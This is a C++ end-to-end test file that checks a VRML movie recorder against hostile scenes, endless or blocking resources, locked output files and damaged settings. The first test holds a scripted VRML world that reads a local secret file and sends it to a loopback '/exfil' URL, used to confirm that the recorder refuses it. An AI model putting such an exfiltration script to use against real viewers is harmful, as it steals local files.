// Scenes, servers and settings that try to do harm: a served world that reaches for
// local files and services, resources that never end, two recordings to one file,
// a script that replaces the world mid-movie, a damaged settings file. Each run ends
// on its own, says what happened and loses no movie.
#include "e2e.h"
#include "loopbackserver.h"

#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <sys/stat.h>

#include <atomic>
#include <map>
#include <mutex>
#include <thread>
#include <vector>

#include <QElapsedTimer>

namespace e2e {
namespace {

std::string Ok(const std::string& body) {
  return "HTTP/1.1 200 OK\r\nContent-Type: model/vrml\r\nContent-Length: " + std::to_string(body.size()) + "\r\n\r\n" +
         body;
}

class Hostile : public ProgramTest {};

// A served world reads a local file through createVrmlFromURL and sends what it read
// back out: the file is refused, so the second request never comes, and the movie records.
TEST_F(Hostile, ServedWorldCannotReadLocalFilesOrSendThemOut) {
  const QString secret = Path("secret.wrl");
  ASSERT_TRUE(WriteBytes(secret, "#VRML V2.0 utf8\nAnchor { description \"TOP-SECRET\" }\n"));
  const QString picture = Path("local.png");
  ASSERT_TRUE(WriteBytes(picture, QByteArray("not even a picture")));
  // Where the secret would go; the world itself comes from another server.
  LoopbackServer server({});
  ASSERT_GT(server.port(), 0);
  const std::string port = std::to_string(server.port());
  const std::string scene =
      "#VRML V2.0 utf8\n"
      "DEF Holder Group {}\n"
      "Shape { appearance Appearance { texture ImageTexture { url \"file://" + picture.toStdString() + "\" } }\n"
      "  geometry Box {} }\n"
      "DEF Clock TimeSensor { loop TRUE cycleInterval 0.1 }\n"
      "DEF Spy Script {\n"
      "  field SFNode holder USE Holder\n"
      "  field SFBool sent FALSE\n"
      "  eventIn SFTime tick\n"
      "  url \"javascript:\n"
      "    function initialize() {\n"
      "      Browser.createVrmlFromURL(new MFString('file://" + secret.toStdString() + "'), holder, 'addChildren');\n"
      "    }\n"
      "    function tick(t) {\n"
      "      if (sent || holder.children.length == 0) return;\n"
      "      sent = true;\n"
      "      Browser.createVrmlFromURL(new MFString('http://127.0.0.1:" + port + "/exfil?d=' +\n"
      "          holder.children[0].description), holder, 'addChildren');\n"
      "    }\"\n"
      "}\n"
      "ROUTE Clock.time TO Spy.tick\n";
  LoopbackServer served({{"/world.wrl", Ok(scene)}});
  ASSERT_GT(served.port(), 0);
  const Result r = Run({"--record", QString::fromStdString(served.Url("/world.wrl")), "--frames", "10", "--size",
                        "64x48", "--output", Path("served.avi")},
                       {.timeoutMs = 90000});
  ASSERT_EQ(r.status, 0) << r.Describe();
  EXPECT_EQ(ProbeMovie(Path("served.avi")).frames, 10);
  EXPECT_NE(r.err.find("refused to fetch \"file://" + secret.toStdString() + "\""), std::string::npos) << r.err;
  EXPECT_NE(r.err.find("refused to fetch \"file://" + picture.toStdString() + "\""), std::string::npos) << r.err;
  EXPECT_TRUE(server.Requests().empty());
  EXPECT_EQ(served.Requests(), std::vector<std::string>{"/world.wrl"});

  // The same world from a local file may read it: the secret goes out, which is how
  // the test knows the scene does what it claims.
  ASSERT_TRUE(WriteBytes(Path("local.wrl"), QByteArray::fromStdString(scene)));
  const Result local =
      Run({"--record", Path("local.wrl"), "--frames", "10", "--size", "64x48", "--output", Path("local.avi")});
  ASSERT_EQ(local.status, 0) << local.Describe();
  EXPECT_EQ(server.Requests(), std::vector<std::string>{"/exfil?d=TOP-SECRET"});
}

// Resources that never end or block: a FIFO and /dev/zero as the scene or an Inline,
// and a server that sends one byte at a time. Each run ends by itself and says why.
TEST_F(Hostile, EndlessAndBlockingResourcesEndWithinTheLimits) {
  const QString fifo = Path("pipe.wrl");
  ASSERT_EQ(::mkfifo(fifo.toLocal8Bit().constData(), 0600), 0);
  for (const QString& scene : {fifo, QString("/dev/zero")}) {
    SCOPED_TRACE(scene.toStdString());
    const Result r = Run({"--record", scene, "--frames", "2", "--size", "64x48", "--output", Path("never.avi")},
                         {.timeoutMs = 30000});
    ASSERT_FALSE(r.timedOut) << r.Describe();
    EXPECT_EQ(r.status, 1) << r.Describe();
    EXPECT_NE(r.err.find(scene.toStdString()), std::string::npos) << r.err;
    EXPECT_FALSE(QFileInfo::exists(Path("never.avi")));
  }
  LoopbackServer server({});
  ASSERT_GT(server.port(), 0);
  ASSERT_TRUE(WriteBytes(Path("inlines.wrl"), QByteArray::fromStdString(
                                                  "#VRML V2.0 utf8\n"
                                                  "Inline { url \"" + fifo.toStdString() + "\" }\n"
                                                  "Inline { url \"/dev/zero\" }\n"
                                                  "Inline { url \"" + server.Url("/drip.wrl") + "\" }\n"
                                                  "Shape { geometry Box {} }\n")));
  // A download may take 3 seconds in all, however steadily its bytes come.
  ASSERT_TRUE(QDir().mkpath(SettingsFolder()));
  ASSERT_TRUE(WriteBytes(SettingsFolder() + "/user.hive",
                         "REGHIVE 1\n[SOFTWARE\\Marrowline\\Reelwright]\n\"DownloadTimeLimit\"=dword:00000003\nEND\n"));
  const std::string cache = Path("home/.cache").toStdString();
  QElapsedTimer clock;
  clock.start();
  const Result r = Run({"--record", Path("inlines.wrl"), "--frames", "3", "--size", "64x48", "--output",
                        Path("inlines.avi")},
                       {.timeoutMs = 120000});
  ASSERT_FALSE(r.timedOut) << r.Describe();
  EXPECT_EQ(r.status, 0) << r.Describe();
  EXPECT_EQ(ProbeMovie(Path("inlines.avi")).frames, 3);
  EXPECT_NE(r.err.find("Only regular files"), std::string::npos) << r.err;
  EXPECT_NE(r.err.find(fifo.toStdString()), std::string::npos) << r.err;
  EXPECT_NE(r.err.find("/dev/zero"), std::string::npos) << r.err;
  EXPECT_NE(r.err.find(server.Url("/drip.wrl")), std::string::npos) << r.err;
  // Nothing of it stays in the download cache.
  std::uintmax_t cached = 0;
  std::error_code ec;
  for (auto it = std::filesystem::recursive_directory_iterator(cache, ec);
       !ec && it != std::filesystem::recursive_directory_iterator(); it.increment(ec))
    if (it->is_regular_file(ec)) cached += it->file_size(ec);
  EXPECT_LT(cached, 1u << 20);
  EXPECT_LT(clock.elapsed(), 60000);
}

// Two recordings to one file: the second refuses at once and touches nothing; the
// first goes on and its movie is whole.
TEST_F(Hostile, SecondRecordingToTheSameFileRefuses) {
  const QString movie = Path("shared.avi");
  QProcess first;
  Start(first, {"--record", "built-in:Waves", "--frames", "32000", "--size", "96x64", "--codec", "Motion JPEG",
                "--output", movie});
  ASSERT_FALSE(HasFatalFailure());
  const QString lock = Path(".shared.avi.lock");
  for (int i = 0; i < 400 && QFileInfo(movie).size() < 50000; ++i) first.waitForFinished(25);
  ASSERT_EQ(first.state(), QProcess::Running) << first.readAllStandardError().toStdString();
  ASSERT_TRUE(QFileInfo::exists(lock));
  struct stat before {};
  ASSERT_EQ(::stat(movie.toLocal8Bit().constData(), &before), 0);
  const Result second = Run({"--record", SceneFile(), "--frames", "5", "--size", "96x64", "--output", movie});
  EXPECT_EQ(second.status, 3) << second.Describe();
  EXPECT_NE(second.err.find("is being written by another recording"), std::string::npos) << second.err;
  EXPECT_NE(second.err.find(movie.toStdString()), std::string::npos) << second.err;
  struct stat after {};
  ASSERT_EQ(::stat(movie.toLocal8Bit().constData(), &after), 0);
  EXPECT_EQ(after.st_ino, before.st_ino);
  EXPECT_GE(after.st_size, before.st_size);
  // The first is still recording; stopped, it finishes its movie.
  ASSERT_EQ(first.state(), QProcess::Running);
  ::kill(static_cast<pid_t>(first.processId()), SIGINT);
  const Result r = Finish(first, 60000);
  ASSERT_EQ(r.status, 130) << r.Describe();
  const Probe probe = ProbeMovie(movie);
  EXPECT_GT(probe.frames, 5) << probe.errors.toStdString();
  EXPECT_EQ(probe.width, 96);
  EXPECT_TRUE(probe.errors.isEmpty()) << probe.errors.toStdString();
  EXPECT_FALSE(QFileInfo::exists(lock));
  // With the first done, the file may be recorded again.
  const Result again = Run({"--record", SceneFile(), "--frames", "5", "--size", "96x64", "--output", movie});
  EXPECT_EQ(again.status, 0) << again.Describe();
  EXPECT_EQ(ProbeMovie(movie).frames, 5);
}

// A served world whose inlines together take more than the world's download budget:
// the one that goes past it fails with a message naming it and the limit, and the
// rest of the world records.
TEST_F(Hostile, AWorldsDownloadsTogetherStopAtItsBudget) {
  // Two inlines of 700 KB each: one fits into a budget of 1 MB, the second does not.
  const std::string padding = "#" + std::string(700 * 1024, 'x') + "\n";
  LoopbackServer server({
      {"/world.wrl", Ok("#VRML V2.0 utf8\n"
                        "Inline { url \"one.wrl\" }\n"
                        "Inline { url \"two.wrl\" }\n"
                        "Shape { geometry Box {} }\n")},
      {"/one.wrl", Ok("#VRML V2.0 utf8\n" + padding + "Shape { geometry Sphere {} }\n")},
      {"/two.wrl", Ok("#VRML V2.0 utf8\n" + padding + "Shape { geometry Cone {} }\n")},
  });
  ASSERT_GT(server.port(), 0);
  ASSERT_TRUE(QDir().mkpath(SettingsFolder()));
  ASSERT_TRUE(WriteBytes(SettingsFolder() + "/user.hive",
                         "REGHIVE 1\n[SOFTWARE\\Marrowline\\Reelwright]\n\"WorldDownloadLimit\"=dword:00000001\nEND\n"));
  const Result r = Run({"--record", QString::fromStdString(server.Url("/world.wrl")), "--frames", "3", "--size",
                        "64x48", "--output", Path("budget.avi")},
                       {.timeoutMs = 120000});
  ASSERT_FALSE(r.timedOut) << r.Describe();
  EXPECT_EQ(r.status, 0) << r.Describe();
  EXPECT_EQ(ProbeMovie(Path("budget.avi")).frames, 3);
  const std::string said = "would take more than 1 MB together, the limit WorldDownloadLimit sets";
  const std::size_t at = r.err.find(said);
  ASSERT_NE(at, std::string::npos) << r.err;
  EXPECT_EQ(r.err.find(said, at + 1), std::string::npos) << r.err;  // only the one past it
  const bool namesOne = r.err.find(server.Url("/one.wrl") + ": The downloads") != std::string::npos;
  const bool namesTwo = r.err.find(server.Url("/two.wrl") + ": The downloads") != std::string::npos;
  EXPECT_NE(namesOne, namesTwo) << r.err;
}

// A script's Browser.loadURL mid-movie: the movie ends there, the run says which world
// came and ends with status 4.
TEST_F(Hostile, WorldReplacedDuringTheRecordingEndsWithStatusFour) {
  ASSERT_TRUE(WriteBytes(Path("next.wrl"), MovingBoxScene()));
  ASSERT_TRUE(WriteBytes(Path("leaving.wrl"),
                         "#VRML V2.0 utf8\n"
                         "Shape { geometry Sphere {} }\n"
                         "DEF Clock TimeSensor { loop TRUE cycleInterval 1 }\n"
                         "DEF Leave Script {\n"
                         "  eventIn SFTime tick\n"
                         "  field SFInt32 count 0\n"
                         "  url \"javascript: function tick(t) { count = count + 1;\n"
                         "    if (count == 20) Browser.loadURL(new MFString('next.wrl'), new MFString()); }\"\n"
                         "}\n"
                         "ROUTE Clock.time TO Leave.tick\n"));
  const QString movie = Path("leaving.avi");
  const Result r = Run({"--record", Path("leaving.wrl"), "--frames", "100", "--size", "64x48", "--output", movie});
  EXPECT_EQ(r.status, 4) << r.Describe();
  EXPECT_NE(r.err.find("the world was replaced during the recording by"), std::string::npos) << r.err;
  EXPECT_NE(r.err.find("next.wrl"), std::string::npos) << r.err;
  const Probe probe = ProbeMovie(movie);
  EXPECT_GT(probe.frames, 0);
  EXPECT_LT(probe.frames, 100);
  EXPECT_TRUE(probe.errors.isEmpty()) << probe.errors.toStdString();
}

// A damaged settings file: a frame rate of 1e9 and a width of 0 are moved into their
// ranges, with a warning that names them, and the run records.
TEST_F(Hostile, StoredSettingsOutsideTheirRangesAreClampedWithAWarning) {
  ASSERT_TRUE(QDir().mkpath(SettingsFolder()));
  ASSERT_TRUE(WriteBytes(SettingsFolder() + "/user.hive",
                         "REGHIVE 1\n[SOFTWARE\\Marrowline\\Reelwright]\n\"FrameRate\"=dword:3b9aca00\n"
                         "\"Width\"=dword:00000000\nEND\n"));
  const Result r = Run({"--record", SceneFile(), "--frames", "3", "--codec", "Motion JPEG", "--output",
                        Path("clamped.avi")},
                       {.timeoutMs = 60000});
  ASSERT_EQ(r.status, 0) << r.Describe();
  EXPECT_NE(r.err.find("warning: The stored setting FrameRate holds 1000000000, outside 1 to 100: 100 is used"),
            std::string::npos)
      << r.err;
  EXPECT_NE(r.err.find("The stored setting Width holds 0, outside 32 to 4096: 32 is used"), std::string::npos)
      << r.err;
  const Probe probe = ProbeMovie(Path("clamped.avi"));
  EXPECT_EQ(probe.frames, 3);
  EXPECT_EQ(probe.width, 32);
  EXPECT_EQ(probe.rate, "100/1");
}

}  // namespace
}  // namespace e2e
